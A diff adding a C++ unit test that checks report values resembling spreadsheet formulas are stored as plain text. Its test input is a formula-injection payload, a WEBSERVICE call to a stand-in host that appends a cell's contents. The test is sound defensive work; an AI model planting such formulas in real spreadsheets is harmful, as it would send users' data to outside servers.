@@ -61,6 +61,23 @@ TEST_F(ValueTransferTest, RowLessValuesInterleaveFromTheDynamicRow) {
         EXPECT_EQ(Number(1, row, 5), value) << row;
 }
 
+TEST_F(ValueTransferTest, AReportTextThatLooksLikeAFormulaStaysText) {
+    descriptor.DynamicRow = 30;
+    descriptor.DynamicStep = 1;
+    const QString formula = QStringLiteral("=WEBSERVICE(&quot;http://example.invalid/&quot;&amp;B5)");
+    auto document = MakeDocument(QStringLiteral("<Стр A=\"%1\"/>").arg(formula),
+                                 QStringLiteral("<value row=\"12\" list=\"1\" path=\"Файл/Документ/Стр\" attr=\"A\"/>"
+                                                "<value list=\"1\" path=\"Файл/Документ/Стр\" attr=\"A\"/>"),
+                                 3);
+    Transfer(*document);
+    for (int row : {12, 30}) {
+        const MemoryCell* cell = Cell(0, row, 3);
+        ASSERT_NE(cell, nullptr) << row;
+        EXPECT_EQ(cell->kind, CellInput::Kind::Text) << row;
+        EXPECT_EQ(cell->text, QStringLiteral("=WEBSERVICE(\"http://example.invalid/\"&B5)")) << row;
+    }
+}
+
 TEST_F(ValueTransferTest, TaxSumReadsDecimalPointsInEitherLocaleAndIgnoresNonNumbers) {
     const QString report = QStringLiteral("<Нал НалПУ=\"100.50\"/><Нал НалПУ=\"200\"/><Нал НалПУ=\"н/д\"/>");
     const QString rule = QStringLiteral("<value row=\"20\" list=\"1\" path=\"Файл/Документ/Нал\" sum=\"\"/>");
